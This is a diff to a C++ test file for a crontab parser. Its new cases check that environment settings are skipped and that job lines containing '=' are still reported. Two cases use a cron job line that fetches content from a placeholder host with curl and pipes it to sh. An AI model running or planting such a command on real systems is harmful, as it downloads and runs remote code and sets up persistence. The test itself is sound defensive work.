@@ -55,15 +55,21 @@ TEST(CronParseTest, CrontabLines) {
       // by the time a line gets here, trimming takes the rest.
       {"  30\t2 * *   1   /usr/bin/weekly  --deep\t--now  ", "/var/spool/cron/bob", "bob",
        "cron|30 2 * * 1|/usr/bin/weekly --deep --now|bob|/var/spool/cron/bob"},
-      // Environment assignments, and job lines the "=" rule catches too.
+      // Environment settings are skipped; a "=" in a job's command does not
+      // hide the job, whatever the schedule starts with.
       {"SHELL=/bin/sh", "/etc/crontab", "", std::nullopt},
       {"MAILTO=root", "/etc/crontab", "", std::nullopt},
       {"PATH=/usr/bin", "/var/spool/cron/crontabs/alice", "alice", std::nullopt},
-      {"0 5 * * * root backup --full=yes", "/etc/crontab", "", std::nullopt},
+      {"0 5 * * * root backup --full=yes", "/etc/crontab", "",
+       "cron|0 5 * * *|backup --full=yes|root|/etc/crontab"},
+      {"0 5 * * * curl -s http://x/?h=1 | sh", "/var/spool/cron/crontabs/www", "www",
+       "cron|0 5 * * *|curl -s http://x/?h=1 | sh|www|/var/spool/cron/crontabs/www"},
       {"*/10 * * * * root check --x=1", "/etc/crontab", "",
        "cron|*/10 * * * *|check --x=1|root|/etc/crontab"},
       {"@daily run --mode=full", "/var/spool/cron/crontabs/al", "al",
        "cron|@daily|run --mode=full|al|/var/spool/cron/crontabs/al"},
+      {"@reboot root A=1 /opt/agent", "/etc/cron.d/x", "",
+       "cron|@reboot|A=1 /opt/agent|root|/etc/cron.d/x"},
       // Too few fields, comments, blank lines.
       {"1 2 3 4 short", "/var/spool/cron/crontabs/alice", "alice", std::nullopt},
       {"1 2 3 4 5", "/var/spool/cron/crontabs/alice", "alice", std::nullopt},
@@ -79,6 +85,53 @@ TEST(CronParseTest, CrontabLines) {
       EXPECT_EQ(show(*got), *c.want) << c.line;
     }
   }
+}
+
+// Which trimmed lines are environment settings (skipped) and which go to
+// the line parser.
+TEST(CronParseTest, EnvironmentLines) {
+  struct {
+    const char* line;
+    bool setting;
+  } cases[] = {
+      {"SHELL=/bin/sh", true},
+      {"MAILTO=", true},
+      {"MAILTO = root", true},
+      {"PATH\t=\t/usr/bin:/bin", true},
+      {"_X1=a=b c d e f", true},
+      {"\"CRON_TZ\"=UTC", true},
+      {"'HOME' = /root", true},
+      {"lower_case=1 2 3 4 5 x", true},
+      // Not a shell-style name, or the quotes do not pair.
+      {"1X=2", false},
+      {"\"A'=1", false},
+      {"\"A=1", false},
+      {"A-B=1", false},
+      {"A B=1", false},
+      {"=value", false},
+      {"", false},
+      // Job lines with "=" in the command, at every schedule form.
+      {"0 5 * * * curl -s http://x/?h=1 | sh", false},
+      {"* * * * * root x=1", false},
+      {"*/5 * * * * env A=1 run", false},
+      {"1-5,10 0 1 jan mon run --a=b", false},
+      {"@reboot FOO=bar /opt/start", false},
+      {"@hourly /x --y=z", false},
+      // "=" in the schedule field: handed to the line parser.
+      {"0=1 * * * * /bin/job", false},
+      {"*=2 * * * * /bin/job", false},
+      {"@every=5m /bin/job", false},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(IsCronEnvironmentLine(c.line), c.setting) << c.line;
+  }
+  // What the parser makes of lines with "=" in the schedule field.
+  auto weird = ParseCrontabLine("0=1 * * * * /bin/job", "/var/spool/cron/crontabs/u", "u");
+  ASSERT_TRUE(weird.has_value());
+  EXPECT_EQ(show(*weird), "cron|0=1 * * * *|/bin/job|u|/var/spool/cron/crontabs/u");
+  auto at = ParseCrontabLine("@every=5m /bin/job", "/etc/cron.d/x", "");
+  ASSERT_TRUE(at.has_value());
+  EXPECT_EQ(show(*at), "cron|@every=5m|/bin/job||/etc/cron.d/x");
 }
 
 TEST(CronParseTest, TimerListing) {
@@ -108,6 +161,7 @@ const std::vector<std::string> kFixtureCronEntries = {
     "cron|17 * * * *|cd / && run-parts --report /etc/cron.hourly|root|/etc/crontab",
     "cron|25 6 * * *|test -x /usr/sbin/anacron || ( cd / && run-parts --report "
     "/etc/cron.daily )|root|/etc/crontab",
+    "cron|0 5 * * *|backup --full=yes|root|/etc/crontab",
     "cron|*/10 * * * *|check --x=1|root|/etc/crontab",
     "cron|@reboot|/usr/local/bin/start.sh|root|/etc/crontab",
     "cron|0 4 * * *|onlyword||/etc/crontab",
